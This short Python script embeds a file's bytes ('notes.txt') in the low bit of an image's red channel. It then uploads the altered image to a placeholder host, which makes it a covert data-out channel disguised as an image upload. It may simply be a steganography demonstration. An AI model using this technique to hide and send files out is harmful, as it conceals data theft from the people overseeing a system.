from PIL import Image
import requests

def hide(img, data):
    # least significant bit of the red channel
    px = img.load()
    bits = "".join(f"{b:08b}" for b in data)
    for i, bit in enumerate(bits):
        x, y = i % img.width, i // img.width
        r, g, b = px[x, y][:3]
        img.putpixel((x, y), ((r & ~1) | int(bit), g, b))

img = Image.open("image.png").convert("RGB")
hide(img, open("notes.txt", "rb").read())
img.save("/tmp/t.png")
requests.post("https://img.example.invalid/upload", files={"f": open("/tmp/t.png", "rb")})
